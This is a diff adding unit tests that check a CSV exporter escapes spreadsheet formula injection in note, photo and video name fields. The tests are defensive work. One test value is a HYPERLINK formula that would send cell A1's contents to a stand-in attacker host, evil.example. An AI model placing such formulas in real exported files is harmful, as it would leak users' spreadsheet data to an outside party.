@@ -106,6 +106,43 @@ describe('CSV of one record', () => {
   });
 });
 
+describe('fields a spreadsheet would run', () => {
+  const formula = '=HYPERLINK("http://evil.example/?"&A1,"click")';
+
+  it.each([
+    ['a formula', formula],
+    ['a plus', '+1+1'],
+    ['a minus', '-2+3'],
+    ['an at sign', '@SUM(A1)'],
+    ['a tab', '\t=1+1'],
+    ['a carriage return', '\r=1+1'],
+  ])('writes a note that begins with %s as text', async (_case, comment) => {
+    const row = readBack(await csvText({ ...DOOR_FRAME, comment }, 'list'))[1];
+    expect(row?.[3]).toBe(`'${comment}`);
+  });
+
+  it('marks photo and video names too, and leaves a negative reading a number', async () => {
+    const record = {
+      ...DOOR_FRAME,
+      data: '-1.5',
+      unit: '1',
+      unitType: '°',
+      image: { name: '=cmd.jpg', uri: '/x/=cmd.jpg', fileSize: 1 },
+      video: { name: '@v.mp4', uri: '/x/@v.mp4', fileSize: 1 },
+    };
+    const row = readBack(await csvText(record, 'list'))[1];
+    expect(row?.[0]).toBe('-1.5°');
+    expect(row?.slice(4)).toEqual(["'=cmd.jpg", "'@v.mp4"]);
+  });
+
+  it.each([["it's = fine"], ['a=b'], [' =1'], ["'quoted"]])(
+    'leaves the note %j byte for byte',
+    async (comment) => {
+      expect(readBack(await csvText({ ...DOOR_FRAME, comment }, 'list'))[1]?.[3]).toBe(comment);
+    },
+  );
+});
+
 describe('CSV file bytes', () => {
   it('writes one byte a character and "?" for what Latin-1 lacks, replacing an older file', async () => {
     startWithDeviceLocale('it_IT');
